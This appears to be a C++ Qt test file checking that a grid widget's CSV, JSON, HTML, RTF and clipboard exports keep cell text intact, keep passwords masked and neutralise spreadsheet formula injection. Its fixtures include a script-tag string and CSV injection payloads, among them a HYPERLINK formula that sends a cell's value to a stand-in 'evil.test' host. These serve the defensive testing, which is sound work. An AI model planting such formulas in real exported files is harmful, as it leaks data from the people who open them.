// Export and the clipboard: every format written from cells holding quotes,
// separators, line breaks, markup, braces, backslashes, NUL and non-ASCII
// text, and read back to the very same texts.
#include <QApplication>
#include <QClipboard>
#include <QComboBox>
#include <QDir>
#include <QFile>
#include <QFileDialog>
#include <QLineEdit>
#include <QMessageBox>
#include <QMimeData>
#include <QProcess>
#include <QPushButton>
#include <QTemporaryDir>
#include <QTest>
#include <QXmlStreamReader>

#include "components/kiv.ui.grid.copyspecial.h"
#include "tests/components/kivgrid_fixture.h"
#include "tests/support/modal_answerer.h"
#include "tests/support/window_shot.h"
#include "ui_kiv.ui.grid.copyspecial.h"

namespace {

using Table = std::vector<std::vector<std::string>>;

// Texts no export may turn into markup or lose a byte of.
const char* const kRows = R"([
  {"name":"say \"hi\", then; go","n":5,"note":"line one\nline two","pw":"secret"},
  {"name":"<script>alert('x')</script> & co","n":3000000000,"note":"{\\rtf} back\\slash","pw":"p"},
  {"name":"Zoë – 東京 😀","n":1.5,"note":"nul\u0000after","flag":true},
  {"name":"","n":null}
])";

// A CSV reader: the separator between fields (";" by default), fields
// optionally quoted with inner quotes doubled, LF after every line.
Table ReadCsv(const std::string& aText, char aSeparator = ';') {
  Table table;
  std::vector<std::string> row;
  std::string field;
  bool quoted = false;
  for (std::size_t i = 0; i < aText.size(); ++i) {
    const char c = aText[i];
    if (quoted) {
      if (c == '"' && i + 1 < aText.size() && aText[i + 1] == '"') {
        field += '"';
        ++i;
      } else if (c == '"') {
        quoted = false;
      } else {
        field += c;
      }
    } else if (c == '"') {
      quoted = true;
    } else if (c == aSeparator || c == '\n') {
      row.push_back(field);
      field.clear();
      if (c == '\n') table.push_back(std::exchange(row, {}));
    } else {
      field += c;
    }
  }
  EXPECT_TRUE(row.empty() && field.empty()) << "the last line ends with LF";
  return table;
}

// The cells of an XHTML-compatible table; <br/> reads as a line break.
Table ReadHtml(const std::string& aText) {
  QXmlStreamReader reader(QByteArray::fromStdString(aText));
  Table table;
  std::string cell;
  bool inCell = false;
  while (!reader.atEnd()) {
    reader.readNext();
    if (reader.isStartElement()) {
      if (reader.name() == u"tr") table.emplace_back();
      if (reader.name() == u"td" || reader.name() == u"th") inCell = true, cell.clear();
      if (reader.name() == u"br") cell += '\n';
    } else if (reader.isEndElement() && (reader.name() == u"td" || reader.name() == u"th")) {
      table.back().push_back(cell);
      inCell = false;
    } else if (reader.isCharacters() && inCell) {
      cell += reader.text().toString().toStdString();
    }
  }
  EXPECT_FALSE(reader.hasError()) << reader.errorString().toStdString();
  return table;
}

// The cells of an RTF table: escapes and \uN? decoded, \line a line
// break, \cell and \row ending cells and rows; groups must balance.
Table ReadRtf(const std::string& aText) {
  Table table{{}};
  QString cell;
  int depth = 0;
  for (std::size_t i = 0; i < aText.size(); ++i) {
    const char c = aText[i];
    if (c == '{' || c == '}') {
      depth += c == '{' ? 1 : -1;
      EXPECT_GE(depth, 0);
    } else if (c == '\\') {
      const char next = aText[i + 1];
      if (next == '\\' || next == '{' || next == '}') {
        cell += QChar(next);
        ++i;
        continue;
      }
      std::size_t end = i + 1;
      while (end < aText.size() && std::isalpha(static_cast<unsigned char>(aText[end]))) ++end;
      const std::string word = aText.substr(i + 1, end - i - 1);
      std::size_t numberEnd = end;
      while (numberEnd < aText.size() && (aText[numberEnd] == '-' || std::isdigit(aText[numberEnd])))
        ++numberEnd;
      const std::string number = aText.substr(end, numberEnd - end);
      if (word == "u") {
        cell += QChar(static_cast<char16_t>(std::stoi(number)));
        i = numberEnd;  // the fallback "?"; what follows is text
        continue;
      } else if (word == "line") {
        cell += u'\n';
      } else if (word == "cell") {
        table.back().push_back(cell.toStdString());
        cell.clear();
      } else if (word == "row") {
        table.emplace_back();
      } else if (word == "pard") {
        cell.clear();
      }
      if (numberEnd < aText.size() && aText[numberEnd] == ' ') ++numberEnd;  // a word's delimiter
      i = numberEnd - 1;
    } else if (c != '\n' && depth == 1) {
      cell += QChar(c);
    }
  }
  EXPECT_EQ(depth, 0);
  table.pop_back();  // after the last \row
  return table;
}

std::string ReadFile(const QString& aPath) {
  QFile file(aPath);
  EXPECT_TRUE(file.open(QIODevice::ReadOnly)) << aPath.toStdString();
  return file.readAll().toStdString();
}

// Chooses a file in the export dialog as a user does, typing its path; a
// dialog that does not take it is closed, so that the test fails instead of
// hanging. (Typed, not selected: a dialog that opens in a folder a test
// before removed lists it late, and a selection made meanwhile is lost.)
void ChooseFile(QWidget& aModal, const QString& aPath) {
  auto* dialog = qobject_cast<QFileDialog*>(&aModal);
  ASSERT_NE(dialog, nullptr);
  EXPECT_EQ(dialog->objectName(), "KivGridExportDialog");
  auto* name = dialog->findChild<QLineEdit*>(QStringLiteral("fileNameEdit"));
  ASSERT_NE(name, nullptr);
  name->setText(aPath);
  QMetaObject::invokeMethod(dialog, "accept");
  if (dialog->isVisible()) {
    ADD_FAILURE() << "the dialog did not take " << aPath.toStdString();
    dialog->reject();
  }
}

class KivGridExportTest : public KivGridTest {
 protected:
  void SetUp() override {
    MakeGrid({"name", "n", "note", "pw"});
    FGrid->FindColumnByIndex(0)->SetText("Na\"me");
    FGrid->FindColumnByIndex(3)->DataType = TKivColumnDataType::cdtPassword;
    FGrid->FindColumnByIndex(2)->DataType = TKivColumnDataType::cdtMemo;
    Load(kRows);
  }

  // The shown texts of the name and note columns, as the display exports
  // write them (the password masked).
  Table ShownTexts() const {
    Table table{{"Na\"me", "n", "note", "pw"}};
    for (int row = 0; row < 4; ++row) {
      table.emplace_back();
      for (int column = 0; column < 4; ++column) table.back().push_back(Cell(row, column).toStdString());
    }
    return table;
  }

  QString Export(const QString& aName) {
    const QString path = FDir.filePath(aName);
    FGrid->ExportData(path, TVSTTextSourceType::tstAll);
    return path;
  }

  QTemporaryDir FDir;
};

TEST_F(KivGridExportTest, CsvReadsBackToTheSameCells) {
  const std::string csv = ReadFile(Export("rows.csv"));
  EXPECT_EQ(csv.find('\r'), std::string::npos);
  const std::string header = "\"Na\"\"me\";\"n\";\"note\"\n";  // no password column
  EXPECT_EQ(csv.substr(0, header.size()), header);
  const Table expected{{"Na\"me", "n", "note"},
                       {"say \"hi\", then; go", "5", "line one\nline two"},
                       {"<script>alert('x')</script> & co", "3000000000", "{\\rtf} back\\slash"},
                       {"Zoë – 東京 😀", "1.5", std::string("nul\0after", 9)},
                       {"", "", ""}};
  EXPECT_EQ(ReadCsv(csv), expected);
  // Small numbers bare, larger ones and texts quoted.
  EXPECT_NE(csv.find(";5;"), std::string::npos);
  EXPECT_NE(csv.find(";\"3000000000\";"), std::string::npos);
}

struct FormulaCase {
  const char* Value;  // JSON of the member
  const char* Cell;   // the text a spreadsheet reads from the file
};

// The cells of a CSV file as Python's csv module reads them.
TKivDoc PythonCsvCells(const QString& aPath) {
  QProcess python;
  python.start("python3", {"-c",
                           "import csv, json, sys\n"
                           "with open(sys.argv[1], newline='', encoding='utf-8') as f:\n"
                           "    print(json.dumps(list(csv.reader(f, delimiter=';'))))\n",
                           aPath});
  EXPECT_TRUE(python.waitForFinished(60000)) << python.errorString().toStdString();
  EXPECT_EQ(python.exitCode(), 0) << python.readAllStandardError().toStdString();
  return TKivDoc::parse(python.readAllStandardOutput().toStdString(), nullptr, false);
}

// Texts anyone who may write a description or a telephone number can plant,
// which a spreadsheet opening the file would run as formulas, are written
// to be shown as the texts they are (an apostrophe before them); numbers,
// and texts that are plain numbers, stay as they are. The file is written
// through the menu and the save dialog, and read as a spreadsheet's import
// reads it.
TEST_F(KivGridExportTest, CsvCellsASpreadsheetWouldRunAreWrittenAsText) {
  const FormulaCase cases[] = {
      {R"j("=HYPERLINK(\"http://evil.test/?\"&A1,\"Click\")")j",
       R"j('=HYPERLINK("http://evil.test/?"&A1,"Click"))j"},
      {R"j("+1+1")j", "'+1+1"},
      {R"j("-2+3")j", "'-2+3"},
      {R"j("@SUM(1,2)")j", "'@SUM(1,2)"},
      {R"j("\tcmd")j", "'\tcmd"},
      {R"j("\r=1+1")j", "'\r=1+1"},
      {R"j("+33 1 42 68 53 00")j", "'+33 1 42 68 53 00"},
      {R"j("-")j", "'-"},
      {R"j("-5")j", "-5"},
      {R"j("+1.5e3")j", "+1.5e3"},
      {"-2", "-2"},
      {"-3000000000", "-3000000000"},
      {"-0.25", "-0.25"},
      {R"j("a=b+c")j", "a=b+c"},
  };
  MakeGrid({"v"});
  FGrid->FindColumnByIndex(0)->SetText("=Total");
  TKivDoc rows = TKivDoc::array();
  for (const FormulaCase& c : cases) rows.push_back({{"v", TKivDoc::parse(c.Value)}});
  FGrid->LoadData(rows);
  const QString path = FDir.filePath("formulas.csv");
  quarn::test::ModalAnswerer modals;
  modals.Then([&](QWidget& aModal) { ChooseFile(aModal, path); });
  FGrid->PopupMenuOptions |= TKivPopupMenuOption::pmoShowExport;
  FGrid->FillPopupMenu();
  FGrid->PopupMenuEntry(rsGridExportAll)->trigger();
  ASSERT_TRUE(modals.AllAnswered());

  const TKivDoc cells = PythonCsvCells(path);
  ASSERT_TRUE(cells.is_array() && cells.size() == std::size(cases) + 1) << cells.dump();
  EXPECT_EQ(cells[0], TKivDoc::array({"'=Total"})) << "the header too";
  for (std::size_t i = 0; i < std::size(cases); ++i)
    EXPECT_EQ(cells[i + 1], TKivDoc::array({cases[i].Cell})) << cases[i].Value;
}

TEST_F(KivGridExportTest, JsonReadsBackAndLeavesPasswordsOut) {
  const TKivDoc json = TKivDoc::parse(ReadFile(Export("rows.Json")));
  EXPECT_EQ(json, TKivDoc::parse(R"([
    {"name":"say \"hi\", then; go","n":5,"note":"line one\nline two"},
    {"name":"<script>alert('x')</script> & co","n":3000000000,"note":"{\\rtf} back\\slash"},
    {"name":"Zoë – 東京 😀","n":1.5,"note":"nul\u0000after"},
    {"name":"","n":null}
  ])"));
}

TEST_F(KivGridExportTest, HtmlIsWellFormedAndShowsTheTextLiterally) {
  const std::string html = ReadFile(Export("rows.html"));
  EXPECT_EQ(html.find("<script>"), std::string::npos);
  Table expected = ShownTexts();
  expected[3][2] = "nul after";  // a control character has no place in HTML
  EXPECT_EQ(ReadHtml(html), expected);
}

TEST_F(KivGridExportTest, RtfIsBalancedAndShowsTheTextLiterally) {
  const std::string rtf = ReadFile(Export("rows.rtf"));
  for (const unsigned char c : rtf) EXPECT_LT(c, 0x80);
  Table expected = ShownTexts();
  expected[3][2] = "nul after";
  EXPECT_EQ(ReadRtf(rtf), expected);
}

// Plain text: one line per row, a cell holding the separator or a quote
// quoted, so that the lines split into the shown cells again.
TEST_F(KivGridExportTest, TextByExtensionInAnyCaseAndRtfForOthers) {
  const std::string text = ReadFile(Export("rows.TXT"));
  EXPECT_EQ(text.substr(0, text.find('\n')), "\"Na\"\"me\",n,note,pw");
  Table expected = ShownTexts();
  expected[1][2] = "line one line two";
  EXPECT_EQ(ReadCsv(text, ','), expected);
  EXPECT_EQ(ReadFile(Export("rows.data")).substr(0, 6), "{\\rtf1");
}

TEST_F(KivGridExportTest, AllRowsWhateverTheFiltersHideAndSelectedRows) {
  FGrid->FilterOptions().AddFilter("name", "Zo*");
  ASSERT_EQ(FGrid->VisibleNodes().size(), 1u);
  EXPECT_EQ(ReadCsv(FGrid->ContentToCsv(TVSTTextSourceType::tstAll, ";", true, false)).size(), 5u);
  TKivStringTreeOptions options = FGrid->TreeOptions();
  options.SelectionOptions |= TKivSelectionOption::toMultiSelect;
  FGrid->SetTreeOptions(options);
  FGrid->FilterOptions().ClearFilters();
  FGrid->selectionModel()->clear();
  FGrid->SetSelectedRows(TKivDoc::parse(R"([{"name":"","n":null}])"));
  EXPECT_EQ(FGrid->ContentToJson(TVSTTextSourceType::tstSelected, true), R"([{"name":"","n":null}])");
  FGrid->FindColumnByIndex(2)->SetVisible(false);
  EXPECT_EQ(FGrid->ContentToCsv(TVSTTextSourceType::tstSelected, ",", true, false),
            "\"name\",\"n\"\n\"\",\"\"\n");
}

TEST_F(KivGridExportTest, SaveDialogOffersTheFormatsAndAddsTheExtension) {
  EXPECT_EQ(FGrid->GetExportDialogFilter(), "JSON (*.json);;CSV (*.csv)");
  FGrid->ExportFormatOptions = {};
  EXPECT_EQ(FGrid->GetExportDialogFilter(), "");
  FGrid->ExportFormatOptions = TKivGridExportFormatOptions::fromInt(0x1f);
  EXPECT_EQ(FGrid->GetExportDialogFilter(),
            "JSON (*.json);;CSV (*.csv);;Text (*.txt);;HTML (*.html);;RTF (*.rtf)");

  const QString typed = FDir.filePath("exported");
  quarn::test::ModalAnswerer modals;
  modals.Then([&](QWidget& aModal) { ChooseFile(aModal, typed); });
  FGrid->DoExport();  // the first filter is JSON
  EXPECT_EQ(TKivDoc::parse(ReadFile(typed + ".json")).size(), 4u);
}

TEST_F(KivGridExportTest, AFailedWriteIsReportedAndLeavesNoFile) {
  const QString folder = FDir.filePath("missing/folder");
  const QString path = folder + "/rows.csv";
  EXPECT_THROW(FGrid->ExportData(path, TVSTTextSourceType::tstAll), EKivGrid);
  EXPECT_FALSE(QFile::exists(path));
  // The dialog is shown the folder while it exists, so that it stays in it
  // whatever its file-system model is doing; the folder goes before the
  // dialog is accepted.
  ASSERT_TRUE(QDir().mkpath(folder));
  quarn::test::ModalAnswerer modals;
  modals.Then([&](QWidget& aModal) {
    auto* dialog = qobject_cast<QFileDialog*>(&aModal);
    ASSERT_NE(dialog, nullptr);
    dialog->selectFile(path);
    ASSERT_TRUE(QDir(FDir.filePath("missing")).removeRecursively());
    QMetaObject::invokeMethod(dialog, "accept");
  });
  modals.ThenClick("OK");
  FGrid->PopupMenuOptions |= TKivPopupMenuOption::pmoShowExport;
  FGrid->FillPopupMenu();
  FGrid->PopupMenuEntry(rsGridExportAll)->trigger();
  ASSERT_EQ(modals.Seen().size(), 2u);
  EXPECT_TRUE(modals.Seen()[1].text.contains(folder)) << modals.Seen()[1].text.toStdString();
  EXPECT_FALSE(QDir(folder).exists());
}

class KivGridClipboardTest : public KivGridExportTest {
 protected:
  static std::string ClipboardText() {
    return QApplication::clipboard()->mimeData()->data("text/plain").toStdString();
  }
  static std::string ClipboardJson() {
    return QApplication::clipboard()->mimeData()->data("application/json").toStdString();
  }
  void SelectRows(const char* aRows) {
    TKivStringTreeOptions options = FGrid->TreeOptions();
    options.SelectionOptions |= TKivSelectionOption::toMultiSelect;
    FGrid->SetTreeOptions(options);
    FGrid->selectionModel()->clear();
    FGrid->SetSelectedRows(TKivDoc::parse(aRows));
  }
};

TEST_F(KivGridClipboardTest, CopyPutsTextAndJsonWithoutATrailingNul) {
  SelectRows(
      R"([{"name":"","n":null},{"name":"say \"hi\", then; go","n":5,"note":"line one\nline two","pw":"secret"}])");
  FGrid->DoCopyToClipboard();
  EXPECT_EQ(ClipboardText(),
            "\"Na\"\"me\";n;note;pw\n\"say \"\"hi\"\", then; go\";5;line one line two;******\n;;;\n");
  EXPECT_EQ(
      TKivDoc::parse(ClipboardJson()),
      TKivDoc::parse(
          R"([{"name":"say \"hi\", then; go","n":5,"note":"line one\nline two"},{"name":"","n":null}])"));
}

TEST_F(KivGridClipboardTest, CopyCellAndClearCell) {
  SelectRows(R"([{"name":"","n":null},{"name":"Zoë – 東京 😀","n":1.5,"note":"nul\u0000after","flag":true}])");
  FGrid->selectionModel()->setCurrentIndex(FGrid->model()->index(2, 1), QItemSelectionModel::NoUpdate);
  FGrid->DoCopyCellToClipboard();
  EXPECT_EQ(ClipboardText(), "1.5");
  EXPECT_EQ(TKivDoc::parse(ClipboardJson()), TKivDoc::parse(R"([{"n":1.5},{"n":null}])"));
  FGrid->selectionModel()->setCurrentIndex(FGrid->model()->index(3, 2), QItemSelectionModel::NoUpdate);
  FGrid->DoCopyCellToClipboard();  // an empty cell leaves the clipboard empty
  EXPECT_FALSE(QApplication::clipboard()->mimeData()->hasFormat("text/plain"));

  FGrid->FindColumnByIndex(1)->ReadOnly = true;
  FGrid->DoClearCell();
  EXPECT_EQ(FGrid->Data()[2]["n"], 1.5);
  FGrid->FindColumnByIndex(1)->ReadOnly = false;
  FGrid->NodeOptions().MultiEdit = true;
  int validations = 0;
  FGrid->OnEditValidated = [&](TKivGrid&, TKivNode*, TKivGridColumn*, const TKivDoc& aCurrent, TKivDoc&,
                               bool& aAbort) {
    ++validations;
    aAbort = aCurrent.is_null();
  };
  FGrid->selectionModel()->setCurrentIndex(FGrid->model()->index(2, 1), QItemSelectionModel::NoUpdate);
  FGrid->DoClearCell();
  EXPECT_TRUE(FGrid->Data()[2]["n"].is_null());
  EXPECT_EQ(validations, 2);  // once per selected row
}

// A password column's cell goes to the clipboard as its cell shows it,
// masked, and without a JSON form that would carry the value itself.
TEST_F(KivGridClipboardTest, CopyCellOfAPasswordColumnKeepsItMasked) {
  SelectRows(R"([{"name":"say \"hi\", then; go","n":5,"note":"line one\nline two","pw":"secret"}])");
  FGrid->selectionModel()->setCurrentIndex(FGrid->model()->index(0, 3), QItemSelectionModel::NoUpdate);
  FGrid->DoCopyCellToClipboard();
  const QMimeData* copied = QApplication::clipboard()->mimeData();
  EXPECT_EQ(ClipboardText(), "******");
  EXPECT_FALSE(copied->hasFormat("application/json"));
  for (const QString& format : copied->formats())
    EXPECT_FALSE(copied->data(format).contains("secret")) << format.toStdString();
}

// Answers the copy special dialog: format and rows by caption, OK or Cancel.
quarn::test::ModalAnswerer::TAnswer CopySpecial(const QString& aFormat, const QString& aRows, bool aAccept) {
  return [=](QWidget& aModal) {
    auto* form = qobject_cast<TCopySpecialForm*>(&aModal);
    ASSERT_NE(form, nullptr);
    EXPECT_EQ(form->windowTitle(), "Copy Special");
    form->ui().FormatCombo->setCurrentText(aFormat);
    form->ui().SelectionCombo->setCurrentText(aRows);
    form->ui().TranslatedColumnsCheckBox->setChecked(false);
    (aAccept ? form->ui().BitBtn1 : form->ui().BitBtn2)->click();
  };
}

TEST_F(KivGridClipboardTest, CopySpecialAsCsvOrJsonAndCancel) {
  SelectRows(R"([{"name":"","n":null}])");
  quarn::test::ModalAnswerer modals;
  modals.Then(CopySpecial("CSV", "Selected", true));
  FGrid->DoCopySpecialToClipboard();
  EXPECT_EQ(ClipboardText(), "\"name\";\"n\";\"note\"\n\"\";\"\";\"\"\n");
  EXPECT_FALSE(QApplication::clipboard()->mimeData()->hasFormat("application/json"));

  modals.Then(CopySpecial("JSON", "All", true));
  FGrid->DoCopySpecialToClipboard();
  EXPECT_EQ(ClipboardJson(), ClipboardText());
  EXPECT_EQ(TKivDoc::parse(ClipboardJson()).size(), 4u);

  QApplication::clipboard()->setText("kept");
  modals.Then(CopySpecial("CSV", "All", false));
  FGrid->DoCopySpecialToClipboard();
  EXPECT_EQ(QApplication::clipboard()->text(), "kept");
}

TEST_F(KivGridClipboardTest, ShotOfCopySpecial) {
  quarn::test::ModalAnswerer modals;
  modals.Then([](QWidget& aModal) {
    EXPECT_FALSE(quarn::test::SaveWindowShot(aModal, "kivgrid_copy_special").isEmpty());
    static_cast<QDialog&>(aModal).reject();
  });
  FGrid->DoCopySpecialToClipboard();
  EXPECT_TRUE(modals.AllAnswered());
}

}  // namespace
